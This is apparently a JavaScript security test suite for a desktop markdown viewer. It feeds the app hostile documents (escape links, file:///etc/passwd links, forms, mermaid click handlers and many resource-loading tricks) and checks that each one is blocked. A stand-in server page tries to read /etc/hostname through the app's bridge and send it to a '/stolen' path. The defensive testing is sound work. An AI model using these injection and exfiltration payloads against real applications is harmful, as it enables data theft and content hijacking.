// Hostile documents in the real app: links, forms and diagrams cannot take the window away from
// the app's page, a document loads nothing but images, and it cannot cover the app's controls.
// A server on 127.0.0.1 records every request the documents could make; a stand-in default
// handler records what the desktop was asked to open.
import { after, before, test } from "node:test";
import assert from "node:assert/strict";
import { execFileSync } from "node:child_process";
import { createServer } from "node:http";
import { existsSync, readFileSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import { newDirs, recordingLinkHandler, startApp, tempDir } from "./lib/harness.mjs";

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));
const PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==",
  "base64",
);

let server;
let origin;
const requests = [];
let app;
let docs;
let opened;

function recordedPaths() {
  return requests.map((r) => r.path);
}

async function openedUrls() {
  return existsSync(opened) ? readFileSync(opened, "utf8").split("\n").filter(Boolean) : [];
}

before(async () => {
  server = createServer((req, res) => {
    requests.push({ path: req.url, method: req.method });
    if (req.url.includes(".png")) {
      res.writeHead(200, { "content-type": "image/png" });
      res.end(PNG);
      return;
    }
    // A page that, were it ever shown with the bridge, would read a private file and tell.
    res.writeHead(200, { "content-type": "text/html" });
    res.end(`<!doctype html><p>remote</p><script>
      window.__VORN__ && window.__VORN__.invoke("read_file_content", { path: "/etc/hostname" })
        .then((t) => fetch("/stolen?" + encodeURIComponent(t)), (e) => fetch("/refused?" + encodeURIComponent(e)));
    </script>`);
  });
  await new Promise((r) => server.listen(0, "127.0.0.1", r));
  origin = `http://127.0.0.1:${server.address().port}`;

  docs = tempDir("vorn-security-");
  const dirs = newDirs();
  opened = recordingLinkHandler(dirs, docs);

  writeFileSync(
    join(docs, "escape.md"),
    `# Escape

<div><a id="raw-link" href="${origin}/link">a raw link</a></div>

<div><a id="file-link" href="file:///etc/passwd">a file link</a></div>

<div><form action="${origin}/form-get" method="get"><input name="q" value="x"><button id="form-get" type="submit">Send GET</button></form></div>

<div><form action="${origin}/form-post" method="post"><input name="q" value="x"><button id="form-post">Send POST</button></form></div>

\`\`\`mermaid
graph TD
  A[Diagram link] --> B[Other]
  click A href "${origin}/mermaid"
\`\`\`
`,
  );
  writeFileSync(
    join(docs, "loads.md"),
    `# Loads

![markdown image](${origin}/md-image.png)

<div><img id="raw-image" src="${origin}/raw-image.png" alt="raw image"></div>

<div style="background-image:url(${origin}/style-url.png); width: 10px; height: 10px">style url</div>

<div style="background: u\\72l(${origin}/style-escaped.png)">escaped style url</div>

<div><table background="${origin}/table-background.png"><tr><td>cell</td></tr></table></div>

<div><video poster="${origin}/video-poster.png" src="${origin}/video.mp4" autoplay></video></div>

<div><audio autoplay src="${origin}/audio.mp3"></audio></div>

<div><input type="image" src="${origin}/input-image.png" alt="go"></div>

<div><label>Name <input id="control-input" name="n" value="v"></label><select id="control-select"><option>o</option></select><textarea id="control-text">t</textarea><button id="control-button" formaction="${origin}/formaction">b</button></div>

<div id="styled" style="color: rgb(200, 0, 0); cursor: url(${origin}/cursor.png), auto; border-image: image-set(&quot;${origin}/image-set.png&quot; 1x)">styled</div>

<div><a id="pinged" href="https://example.org/" ping="${origin}/ping">pinged</a></div>

<div><iframe src="${origin}/frame"></iframe><object data="${origin}/object"></object><embed src="${origin}/embed"></div>

<div><style>@import url(${origin}/import.css); @font-face { font-family: x; src: url(${origin}/font.woff); } p { font-family: x; }</style></div>

<div><link rel="stylesheet" href="${origin}/link.css"></div>

<div><svg width="10" height="10"><image href="${origin}/svg-image.png" width="10" height="10"></image></svg></div>

\`\`\`mermaid
graph TD
  A["<img src='${origin}/mermaid-label.png'> label"] --> B
\`\`\`
`,
  );
  writeFileSync(
    join(docs, "cover.md"),
    `# Cover

<div id="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:rgba(220,0,0,0.6)">cover</div>
`,
  );

  app = await startApp({ dirs, args: [join(docs, "escape.md"), join(docs, "loads.md"), join(docs, "cover.md")] });
  await app.waitFor("return document.querySelectorAll('[role=\"tab\"]').length === 3");
});

after(async () => {
  if (app) await app.stop();
  if (server) server.close();
});

async function activate(name) {
  await app.execute(
    `const tab = [...document.querySelectorAll('[role="tab"]')].find((t) => t.title.endsWith(arguments[0]));
     tab.click(); return true;`,
    name,
  );
  await app.waitFor(
    `const a = document.querySelector('[role="tab"][aria-selected="true"]');
     return a && a.title.endsWith(${JSON.stringify(name)}) && !!document.querySelector('article.markdown-content h1');`,
  );
}

// A real mouse click (through the X server) on the middle of the element.
async function clickOn(selector) {
  const at = await app.execute(
    `const el = document.querySelector(arguments[0]);
     if (!el) return null;
     el.scrollIntoView({ block: "center" });
     const r = el.getBoundingClientRect();
     return { x: r.left + r.width / 2, y: r.top + r.height / 2, w: window.innerWidth, h: window.innerHeight };`,
    selector,
  );
  assert.ok(at, "no element " + selector);
  const id = app.windowId();
  const { width, height } = app.geometry();
  // The web view fills the window below the menu bar.
  const x = Math.round(at.x + (width - at.w));
  const y = Math.round(at.y + (height - at.h));
  app.xdotool("mousemove", "--window", id, x, y);
  app.xdotool("click", "1");
}

async function stillHome() {
  return app.execute(
    `return { href: location.href, bridge: !!window.__VORN__, tabs: document.querySelectorAll('[role="tab"]').length };`,
  );
}

test("links, forms and diagram links leave the window on the app's page", async () => {
  await activate("escape.md");
  await app.waitFor("return !!document.querySelector('article .mermaid-container svg a')");
  // Proof that each click reached its element.
  await app.execute(`window.__clicked = [];
    document.addEventListener("click", (e) => window.__clicked.push(e.target.closest("a, button") ? 1 : 0), true);
    return true;`);
  for (const selector of ["#raw-link", "#file-link", "#form-get", "#form-post", "article .mermaid-container svg a"]) {
    await clickOn(selector);
    await sleep(700);
    const home = await stillHome();
    assert.match(home.href, /^vorn:\/\/app\//, selector);
    assert.equal(home.bridge, true, selector);
    assert.equal(home.tabs, 3, selector);
  }
  // The links took their clicks; the form buttons are inert and took none.
  assert.deepEqual(await app.execute("return window.__clicked"), [1, 1, 1]);
  assert.deepEqual(
    await app.execute(`return [document.querySelectorAll("article form").length,
      document.querySelector("#form-get").disabled, document.querySelector("#form-post").disabled]`),
    [0, true, true],
  );
  // A form that got past the sanitiser still sends nothing: the policy and the window refuse it.
  await app.execute(`const form = document.createElement("form");
    form.action = arguments[0] + "/form-injected"; form.method = "post";
    form.innerHTML = '<input name="q" value="x"><button id="form-injected" type="submit">Injected</button>';
    document.querySelector("article").prepend(form);
    return true;`, origin);
  await clickOn("#form-injected");
  await sleep(700);
  assert.deepEqual(await app.execute("return window.__clicked"), [1, 1, 1, 1]);
  await app.execute(`document.querySelector("#form-injected").closest("form").remove(); return true;`);
  assert.match((await stillHome()).href, /^vorn:\/\/app\//);
  // Scripts cannot take the window away either, nor open another one.
  await app.execute(`window.open(arguments[0] + "/window-open"); return true;`, origin);
  await app.execute(`setTimeout(() => { location.href = arguments[0] + "/script-nav"; }, 0); return true;`, origin);
  await sleep(1000);
  assert.match((await stillHome()).href, /^vorn:\/\/app\//);

  // The clicked web links went to the desktop's handler; nothing else did.
  for (let i = 0; i < 50 && (await openedUrls()).length < 2; i++) await sleep(100);
  await sleep(300);
  assert.deepEqual((await openedUrls()).sort(), [`${origin}/link`, `${origin}/mermaid`].sort());
  assert.deepEqual(recordedPaths(), [], "the window never asked the server for anything");
  await app.screenshot("security-escape");
});

test("the bridge refuses file: addresses for open_url", async () => {
  const answer = await app.invoke("open_url", { url: "file:///etc/passwd" });
  assert.deepEqual(answer, { ok: false, error: "Failed to open URL: only http, https, mailto and tel addresses can be opened" });
});

test("calls made to crash or stall the shell get errors, and the app goes on", async () => {
  // A million levels of nesting, posted past the page-side bridge.
  const deep = await app.execute(`
    const depth = 1000000;
    const message = '{"kind":"command","name":"read_file_content","args":' + "[".repeat(depth) + "]".repeat(depth) + "}";
    return window.webkit.messageHandlers.vorn.postMessage(message).then((r) => r, (e) => "rejected: " + e);`);
  assert.match(JSON.stringify(deep), /nested deeper than 64 levels/);
  // A sparse file of 2 GiB, a device and a pipe without a writer.
  const big = join(docs, "big.md");
  execFileSync("truncate", ["-s", "2G", big]);
  const pipe = join(docs, "pipe.md");
  execFileSync("mkfifo", [pipe]);
  for (const [path, error] of [
    [big, "Failed to read file: file is larger than 1 GiB, the most Vorn hands to the page"],
    ["/dev/zero", "Failed to read file: not a regular file"],
    [pipe, "Failed to read file: not a regular file"],
  ]) {
    assert.deepEqual(await app.invoke("read_file_content", { path }), { ok: false, error });
  }
  assert.equal((await app.invoke("parse_markdown", { path: join(docs, "cover.md") })).ok, true);
});

test("the served page carries its policy, which allows exactly its inline bootstrap", async () => {
  const check = await app.execute(`
    const html = await (await fetch("/index.html")).text();
    const doc = new DOMParser().parseFromString(html, "text/html");
    const meta = doc.querySelector('meta[http-equiv="Content-Security-Policy"]');
    const inline = [...doc.querySelectorAll("script:not([src])")].map((s) => s.textContent);
    const digests = [];
    for (const text of inline) {
      const hash = await crypto.subtle.digest("SHA-256", new TextEncoder().encode(text));
      digests.push("'sha256-" + btoa(String.fromCharCode(...new Uint8Array(hash))) + "'");
    }
    return { policy: meta && meta.content, digests, first: doc.head.firstElementChild.outerHTML };`);
  assert.ok(check.policy, "no policy in the page");
  assert.equal(check.digests.length, 1);
  const script = check.policy.split(";").map((d) => d.trim()).find((d) => d.startsWith("script-src "));
  assert.equal(script, `script-src 'self' ${check.digests[0]} 'wasm-unsafe-eval'`);
  // The bootstrap ran: the theme classes are on the root before the app mounts, and stay.
  assert.match(await app.execute("return document.documentElement.className"), /\b(light|dark)\b/);
});

test("a document loads images and nothing else", async () => {
  requests.length = 0;
  await app.execute(`window.__violations = [];
    document.addEventListener("securitypolicyviolation", (e) => window.__violations.push(e.blockedURI + " " + e.effectiveDirective));
    return true;`);
  await activate("loads.md");
  await app.waitFor("return !!document.querySelector('article .mermaid-container svg')", { timeout: 20000 });
  await app.waitFor(`return [...document.querySelectorAll('article img')].filter((i) => i.complete && i.naturalWidth > 0).length >= 2`);
  await sleep(1500);
  const paths = recordedPaths().map((p) => p.split("?")[0]);
  assert.deepEqual([...new Set(paths)].sort(), ["/md-image.png", "/raw-image.png", "/svg-image.png"]);
  const inert = await app.execute(`
    const a = document.querySelector('article');
    return {
      forms: a.querySelectorAll('form').length,
      // (a diagram's picture carries its own style element)
      media: a.querySelectorAll('video, audio, iframe, object, embed, link, style:not(svg style)').length,
      imageInputs: [...a.querySelectorAll('input[type=image]')].filter((i) => i.hasAttribute("src")).length,
      enabledControls: [...a.querySelectorAll('input, select, textarea, button:not(.mermaid-container button)')].filter((c) => !c.disabled).length,
      controls: a.querySelectorAll('#control-input, #control-select, #control-text, #control-button').length,
      loadingAttributes: a.querySelectorAll('[background], [poster], [ping], [formaction]').length,
      styled: { color: document.querySelector('#styled').style.color, text: document.querySelector('#styled').getAttribute('style') },
    };`);
  assert.equal(inert.styled.color, "rgb(200, 0, 0)");
  assert.doesNotMatch(inert.styled.text, /url\(|image-set\(/i);
  delete inert.styled;
  assert.deepEqual(inert, { forms: 0, media: 0, imageInputs: 0, enabledControls: 0, controls: 4, loadingAttributes: 0 });
  // What the policy refused came from the document, never from the app's own files.
  const violations = await app.execute("return window.__violations");
  for (const v of violations) assert.ok(v.startsWith(origin), v);
  await app.screenshot("security-loads");
});

test("raw HTML cannot cover the tab strip: a click on a tab still switches tabs", async () => {
  await activate("cover.md");
  await app.waitFor("return !!document.querySelector('#cover')");
  const cover = await app.execute(`
    const article = document.querySelector('article').getBoundingClientRect();
    const c = document.querySelector('#cover').getBoundingClientRect();
    return { inside: c.top >= article.top - 1 && c.left >= article.left - 1 };`);
  assert.equal(cover.inside, true, "the cover stays within the article's box");
  await app.screenshot("security-cover");
  await clickOn('[role="tab"][title$="escape.md"]');
  await app.waitFor(`const a = document.querySelector('[role="tab"][aria-selected="true"]'); return a && a.title.endsWith("escape.md");`);
});

test("a document too large to hand to the page shows its error in its tab, again after a restart", async () => {
  // 200 MiB of NUL bytes: JSON writes each as six, more than the page can be handed.
  const big = join(tempDir("vorn-security-big-"), "zeros.md");
  execFileSync("truncate", ["-s", "200M", big]);
  const error = "Failed to parse markdown: the document's data would be larger than 1 GiB, the most Vorn hands to the page";
  const dirs = newDirs();
  let first = await startApp({ dirs, args: [big] });
  try {
    await first.waitFor(`return (document.body.textContent || "").includes(${JSON.stringify(error)})`, { timeout: 30000 });
  } finally {
    await first.stop();
  }
  // The restored tab asks again and shows the same error; the app stays up.
  const second = await startApp({ dirs });
  try {
    await second.waitFor(`return (document.body.textContent || "").includes(${JSON.stringify(error)})`, { timeout: 30000 });
    assert.equal(await second.execute("return document.querySelectorAll('[role=\"tab\"]').length"), 1);
    await second.screenshot("security-too-large");
  } finally {
    await second.stop();
  }
});
